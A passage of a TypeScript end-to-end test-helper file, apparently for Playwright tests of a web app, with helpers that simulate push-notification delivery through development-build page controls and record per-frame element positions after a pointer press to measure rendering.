  attachments: async (ids: number[]) =>
    (await control('attachments', { ids })).json() as Promise<({ id: number; filename: string; url: string } | null)[]>,
};

type PageControls = Record<string, Record<string, (...args: unknown[]) => unknown>>;

const deliveredPushes = new WeakMap<Page, Set<number>>();

/**
 * Hands the page, through its push layer's controls, the pushes the service has sent to the person
 * and company its device is tagged with, each once, as the push service would; gives those it
 * delivered.
 */
export async function deliverPushes(page: Page): Promise<DevPush[]> {
  const tags = await pageControl<Record<string, unknown>>(page, 'push', 'tags');
  const delivered = deliveredPushes.get(page) ?? new Set<number>();
  deliveredPushes.set(page, delivered);
  const due = (await devserver.pushes()).filter(
    (p) => p.personId === tags.peid && p.companyId === tags.uid && !delivered.has(p.id),
  );
  for (const p of due) {
    delivered.add(p.id);
    await pageControl(page, 'push', 'receive', { body: p.body, launchURL: p.launchURL });
  }
  return due;
}

/** Calls one of the platform test controls the page registered on `window` (development builds). */
export function pageControl<T = unknown>(page: Page, capability: string, name: string, ...args: unknown[]): Promise<T> {
  return page.evaluate(
    ([c, n, a]) => (window as unknown as { __ordavo: PageControls }).__ordavo[c as string][n as string](...(a as unknown[])),
    [capability, name, args] as const,
  ) as Promise<T>;
}

/** One frame as the page drew it: its time from the press and the watched elements it held. */
export interface DrawnFrame {
  /** Milliseconds from the press (the pointer event's own time) to the frame. */
  at: number;
  /** Each watched element in the frame: its test id and its box in the viewport. */
  shown: { id: string; top: number; bottom: number }[];
}

/**
 * Watches what each frame draws from the page's next press on: in a requestAnimationFrame callback
 * (run just before the browser paints the frame), the elements matching `selector`, for `forMs`
 * after the press. Set up before the press, so the press itself is acted at once; `drawnFrames`
 * gives the frames once the watch has ended.
 */
export async function watchFramesAfterPress(page: Page, selector: string, forMs = 1_000): Promise<void> {
  await page.evaluate(
    ({ selector, forMs }) => {
      const w = window as unknown as { __drawnFrames?: { frames: unknown[]; done: boolean } };
      const record = { frames: [] as unknown[], done: false };
      w.__drawnFrames = record;
      window.addEventListener(
        'pointerdown',
        (event) => {
          const pressedAt = event.timeStamp;
          const look = (now: number) => {
            const shown = [...document.querySelectorAll(selector)].map((el) => {
              const box = el.getBoundingClientRect();
              return { id: el.getAttribute('data-testid') ?? '', top: box.top, bottom: box.bottom };
            });
            record.frames.push({ at: now - pressedAt, shown });
            if (now - pressedAt < forMs) requestAnimationFrame(look);
            else record.done = true;
          };
          requestAnimationFrame(look);
        },
        { capture: true, once: true },
      );
    },
    { selector, forMs },
  );
}

export async function drawnFrames(page: Page): Promise<DrawnFrame[]> {
  const handle = await page.waitForFunction(() => {
    const record = (window as unknown as { __drawnFrames?: { frames: unknown[]; done: boolean } }).__drawnFrames;
    return record?.done && record.frames;
  });
  return (await handle.jsonValue()) as DrawnFrame[];
}
